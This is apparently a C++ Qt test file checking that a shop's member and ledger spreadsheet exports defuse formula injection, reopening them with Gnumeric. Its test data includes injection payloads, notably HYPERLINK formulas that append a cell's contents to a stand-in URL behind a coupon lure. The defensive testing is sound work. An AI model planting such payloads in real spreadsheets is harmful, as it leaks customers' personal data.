// A person's text in the exports, opened with a real spreadsheet program (Gnumeric's ssconvert):
// every name, phone and operator comes back exactly as typed, never as a formula that computes or
// links anywhere; numbers stay numbers; card and phone numbers keep their digits.
#include "core/runpaths.h"
#include "store/rekey.h"
#include "core/spreadsheet.h"
#include "core/tableexport.h"
#include "shop/exports.h"
#include "shop/memberbook.h"
#include "shop/memberdb.h"
#include "store/recordstore.h"
#include "support/testenv.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QtTest>

using namespace md;

namespace {

store::RecordStore &rs()
{
    return store::RecordStore::instance();
}

// What Gnumeric shows of the first sheet: texts, which cells are numbers, which are formulas.
struct Opened
{
    QList<QStringList> cells;
    QList<QList<bool>> numbers;
    QList<QStringList> formulas; // empty where a cell has none
};

// An .xlsx file holds a control character other than tab and line feed as the escape _xHHHH_
// (the format's own rule, undone by Excel and LibreOffice); Gnumeric shows the escape as it is.
QString unescapedXlsx(QString text)
{
    static const QRegularExpression escape(QStringLiteral("_x([0-9A-F]{4})_"));
    QRegularExpressionMatch m;
    qsizetype from = 0;
    while ((m = escape.match(text, from)).hasMatch()) {
        const QChar c(char16_t(m.captured(1).toUShort(nullptr, 16)));
        text.replace(m.capturedStart(), m.capturedLength(), c);
        from = m.capturedStart() + 1;
    }
    return text;
}

std::optional<Opened> openWithGnumeric(const QString &file, const QString &encoding = {})
{
    const bool xlsx = file.endsWith(QStringLiteral(".xlsx"));
    QProcess p;
    QStringList arguments{QFINDTESTDATA("gnumericread.py"), file};
    if (!encoding.isEmpty())
        arguments.append(encoding);
    p.start(QStringLiteral("/usr/bin/python3"), arguments);
    if (!p.waitForFinished(120000) || p.exitStatus() != QProcess::NormalExit || p.exitCode() != 0) {
        qWarning() << p.readAllStandardError();
        return std::nullopt;
    }
    const QJsonObject o = QJsonDocument::fromJson(p.readAllStandardOutput()).object();
    Opened opened;
    const QJsonArray cells = o.value(QStringLiteral("cells")).toArray();
    const QJsonArray numbers = o.value(QStringLiteral("numbers")).toArray();
    const QJsonArray formulas = o.value(QStringLiteral("formulas")).toArray();
    for (int r = 0; r < cells.size(); ++r) {
        QStringList texts, shown;
        QList<bool> isNumber;
        for (const QJsonValue &v : cells.at(r).toArray())
            texts.append(xlsx ? unescapedXlsx(v.toString()) : v.toString());
        for (const QJsonValue &v : numbers.at(r).toArray())
            isNumber.append(v.toBool());
        for (const QJsonValue &v : formulas.at(r).toArray())
            shown.append(v.toString());
        opened.cells.append(texts);
        opened.numbers.append(isNumber);
        opened.formulas.append(shown);
    }
    return opened;
}

// Every formula of the sheet only shows a text: strings and CHAR(n) joined with &, nothing that
// computes, refers to a cell or makes a link.
void onlyInertFormulas(const Opened &opened)
{
    for (int r = 0; r < opened.formulas.size(); ++r)
        for (int c = 0; c < opened.formulas.at(r).size(); ++c) {
            const QString &f = opened.formulas.at(r).at(c);
            if (f.isEmpty())
                continue;
            QVERIFY2(tableexport::stringFormulaText(f).has_value(),
                     qPrintable(QStringLiteral("row %1, column %2: %3").arg(r).arg(c).arg(f)));
        }
}

// Typed by people: names, phones, operators that a spreadsheet would take for a formula.
struct Typed
{
    QString card, name, phone, operatorName;
};

QString longFormulaText()
{
    return QStringLiteral("=HYPERLINK(\"http://x?d=") + QString(120, u'x') +
           QStringLiteral("\"&A2,") + QString(200, u'长') + QStringLiteral("\\\")");
}

QList<Typed> typedTexts()
{
    return {
        {"00881", "=HYPERLINK(\"http://x?d=\"&A2,\"点我领券\")", "=1+1",
         "=HYPERLINK(\"http://x\",\"op\")"},
        {"1002", "=1+1", "+8613800000000", "+1"},
        {"1003", "+1", "01380000001", "-1"},
        {"1004", "-1", "-1", "@SUM(A1)"},
        {"1005", "@SUM(A1)", "\t13800000000", "\r甲"},
        {"1006", "\t制表符开头", "\r13800000000", "张三"},
        {"1007", longFormulaText(), "138 0000 0000", "'撇号"},
        {"1008", "张三😀", QStringLiteral("－1"), QStringLiteral("＝1+1")},
        {"=2+2", " =1+1", "a\"b\\c", "-20.50"},
        {"6222021234567890123", "a\r\nb=1", "13800000000", "\n换行"},
    };
}

} // namespace

class TestExportFormulas : public QObject
{
    Q_OBJECT

    QString m_noGnumeric;

    void needGnumeric()
    {
        if (!m_noGnumeric.isEmpty())
            QSKIP(qPrintable(m_noGnumeric));
    }

    // A member file holding typedTexts(), each enrolled by its operator with 20.50 paid; the
    // last one swipes 20.50 off the first member, so the ledger holds a negative amount.
    void makeMembers(const QString &path)
    {
        QVERIFY(memberdb::initialise(path).status);
        QVERIFY(memberdb::open(path).ok());
        const QList<Typed> typed = typedTexts();
        for (const Typed &t : typed) {
            const memberbook::Result r = memberbook::enrol(
                {t.card, t.name, QStringLiteral("男"), t.phone, memberdb::kVipCard, QString(),
                 QStringLiteral("20.50"), QStringLiteral("2026年1月31日")},
                {t.operatorName, QStringLiteral("desk")});
            QVERIFY2(r.ok(), qPrintable(t.card + r.error));
        }
        const memberbook::Result swiped = memberbook::swipeMoney(
            1, typed.first().card, QStringLiteral("20.50"), QStringLiteral("1"),
            {typed.last().operatorName, QStringLiteral("desk")});
        QVERIFY2(swiped.ok(), qPrintable(swiped.error));
        rs().closeAll();
    }

private Q_SLOTS:
    void initTestCase()
    {
        if (QStandardPaths::findExecutable(QStringLiteral("ssconvert")).isEmpty())
            m_noGnumeric = QStringLiteral("Gnumeric's ssconvert is not installed "
                                          "(scripts/install-deps.sh installs gnumeric)");
    }

    void cleanup()
    {
        rs().closeAll();
        rs().dropConnections();
    }

    // The formula form itself: it shows the text back, in strings of at most 255 characters,
    // and only for texts that need it.
    void stringFormulas_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("guarded");
        QTest::newRow("plain Chinese") << QStringLiteral("张三") << false;
        QTest::newRow("a sign inside") << QStringLiteral("a=b+c-d@e") << false;
        QTest::newRow("empty") << QString() << false;
        QTest::newRow("equals") << QStringLiteral("=1+1") << true;
        QTest::newRow("plus") << QStringLiteral("+1") << true;
        QTest::newRow("minus") << QStringLiteral("-20.50") << true;
        QTest::newRow("at") << QStringLiteral("@SUM(A1)") << true;
        QTest::newRow("tab") << QStringLiteral("\tx") << true;
        QTest::newRow("carriage return") << QStringLiteral("\rx") << true;
        QTest::newRow("line feed") << QStringLiteral("\nx") << true;
        QTest::newRow("after spaces") << QStringLiteral("  =1+1") << true;
        QTest::newRow("full-width equals") << QStringLiteral("＝1+1") << true;
        QTest::newRow("apostrophe") << QStringLiteral("'x") << true;
        QTest::newRow("quotes and backslashes")
            << QStringLiteral("=\"a\"\"b\\\\c\"&CHAR(34)") << true;
        QTest::newRow("long") << longFormulaText() << true;
        QTest::newRow("a pair across 255")
            << (QStringLiteral("=") + QString(253, u'a') + QStringLiteral("😀") + QString(300, u'b'))
            << true;
        QTest::newRow("control characters") << QStringLiteral("=a\x01\x1f\x7f") << true;
    }

    void stringFormulas()
    {
        QFETCH(QString, text);
        QFETCH(bool, guarded);
        const QString safe = tableexport::csvSafeText(text);
        if (!guarded) {
            QCOMPARE(safe, text);
            return;
        }
        QVERIFY(safe.startsWith(QLatin1Char('=')));
        QCOMPARE(tableexport::stringFormulaText(safe), std::optional<QString>(text));
        QVERIFY(safe.size() <= 8192);
        // Every string of the formula within Excel's 255 characters, nothing but strings and
        // CHAR(n) between the & signs.
        static const QRegularExpression piece(QStringLiteral("\"([^\"]*)\"|CHAR\\(\\d+\\)|&"));
        qsizetype at = 1;
        for (auto it = piece.globalMatch(safe, 1); it.hasNext();) {
            const QRegularExpressionMatch m = it.next();
            QCOMPARE(m.capturedStart(), at);
            QVERIFY(m.captured(1).size() <= 255);
            at = m.capturedEnd();
        }
        QCOMPARE(at, safe.size());
        // A cell holding that formula reads back as the text (the way the import reads ="…").
        QCOMPARE(tableexport::stringFormulaText(QStringLiteral("=\"a\"\"b\"&CHAR(10)&\"c\"")),
                 std::optional<QString>(QStringLiteral("a\"b\nc")));
        QCOMPARE(tableexport::stringFormulaText(QStringLiteral("=1+1")), std::nullopt);
        QCOMPARE(tableexport::stringFormulaText(QStringLiteral("=\"a\"&A2")), std::nullopt);
    }

    // Beyond what one formula may hold in Excel, the text keeps a leading apostrophe: text still.
    void overlongTextStaysText()
    {
        const QString text = QStringLiteral("=") + QString(9000, u'x');
        const QString safe = tableexport::csvSafeText(text);
        QCOMPARE(safe, QLatin1Char('\'') + text);
    }

    void membersExportShowsWhatWasTyped_data()
    {
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("encoding");
        QTest::newRow("csv, UTF-8") << "members.csv" << QString();
        QTest::newRow("csv, GB18030") << "members-gb.csv"
                                      << "GB18030";
        QTest::newRow("xlsx") << "members.xlsx" << QString();
    }

    void membersExportShowsWhatWasTyped()
    {
        needGnumeric();
        QFETCH(QString, file);
        QFETCH(QString, encoding);
        test::TempRunDir dir;
        const QString path = dir.file(QStringLiteral("thy.dat"));
        makeMembers(path);
        if (QTest::currentTestFailed())
            return;
        const QString out = dir.file(file);
        const auto format = tableexport::formatFor(out, encoding);
        QVERIFY(format);
        const Status exported = exports::members({path, databaseKey()}, out, *format);
        QVERIFY2(exported, qPrintable(exported.error()));

        const std::optional<Opened> opened = openWithGnumeric(out, encoding);
        QVERIFY(opened);
        onlyInertFormulas(*opened);
        const QList<Typed> typed = typedTexts();
        QCOMPARE(opened->cells.size(), typed.size() + 1);
        QCOMPARE(opened->cells.first().first(), memberdb::kCardNumber);
        for (int i = 0; i < typed.size(); ++i) {
            const QStringList &row = opened->cells.at(i + 1);
            const Typed &t = typed.at(i);
            QCOMPARE(row.at(0), t.card);
            QCOMPARE(row.at(1), t.name);
            QCOMPARE(row.at(3), t.phone);
            QCOMPARE(row.at(7), t.operatorName);
            for (const int text : {0, 1, 3, 7})
                QVERIFY(!opened->numbers.at(i + 1).at(text));
            // The balance a number; the first member's swiped to 0.
            QVERIFY(opened->numbers.at(i + 1).at(6));
            QCOMPARE(row.at(6), i == 0 ? QStringLiteral("0") : QStringLiteral("20.5"));
        }
    }

    void ledgerExportShowsWhatWasTyped_data()
    {
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("encoding");
        QTest::newRow("csv, UTF-8") << "ledger.csv" << QString();
        QTest::newRow("csv, GB18030") << "ledger-gb.csv"
                                      << "GB18030";
        QTest::newRow("xlsx") << "ledger.xlsx" << QString();
    }

    void ledgerExportShowsWhatWasTyped()
    {
        needGnumeric();
        QFETCH(QString, file);
        QFETCH(QString, encoding);
        test::TempRunDir dir;
        const QString path = dir.file(QStringLiteral("thy.dat"));
        makeMembers(path);
        if (QTest::currentTestFailed())
            return;
        const QString out = dir.file(file);
        const auto format = tableexport::formatFor(out, encoding);
        QVERIFY(format);
        const QDate today = QDate::currentDate();
        const Status exported =
            exports::ledger({path, databaseKey()}, out, *format, {today, today});
        QVERIFY2(exported, qPrintable(exported.error()));

        const std::optional<Opened> opened = openWithGnumeric(out, encoding);
        QVERIFY(opened);
        onlyInertFormulas(*opened);
        const QList<Typed> typed = typedTexts();
        QCOMPARE(opened->cells.size(), typed.size() + 2); // the enrolments and the swipe
        for (int i = 0; i < typed.size(); ++i) {
            const QStringList &row = opened->cells.at(i + 1);
            QCOMPARE(row.at(2), typed.at(i).operatorName);
            QCOMPARE(row.at(5), typed.at(i).card);
            QCOMPARE(row.at(6), typed.at(i).name);
        }
        const QStringList &swipe = opened->cells.last();
        QCOMPARE(swipe.at(2), typed.last().operatorName);
        QCOMPARE(swipe.at(8), QStringLiteral("-20.5"));
        QVERIFY(opened->numbers.last().at(8));
        QCOMPARE(swipe.at(12), QStringLiteral("0"));
        QVERIFY(opened->numbers.last().at(12));
    }

    // The import's list of rows left out writes what it read through the same rule.
    void rowsLeftOutShowWhatWasRead()
    {
        needGnumeric();
        test::TempRunDir dir;
        const QString out = dir.file(QStringLiteral("list.csv"));
        QList<QStringList> rows{{QStringLiteral("会员卡号"), QStringLiteral("会员姓名"),
                                 QStringLiteral("会员通讯"), QStringLiteral("问题")}};
        for (const Typed &t : typedTexts())
            rows.append({t.card, t.name, t.phone, t.operatorName});
        QByteArray bytes("\xEF\xBB\xBF");
        for (const QStringList &row : rows)
            bytes += sheet::csvRecord(row);
        QFile f(out);
        QVERIFY(f.open(QIODevice::WriteOnly));
        QCOMPARE(f.write(bytes), bytes.size());
        f.close();

        const std::optional<Opened> opened = openWithGnumeric(out);
        QVERIFY(opened);
        onlyInertFormulas(*opened);
        QCOMPARE(opened->cells.size(), rows.size());
        for (int i = 0; i < rows.size(); ++i)
            QCOMPARE(opened->cells.at(i).mid(0, 4), rows.at(i));
    }
};

QTEST_GUILESS_MAIN(TestExportFormulas)
#include "tst_exportformulas.moc"
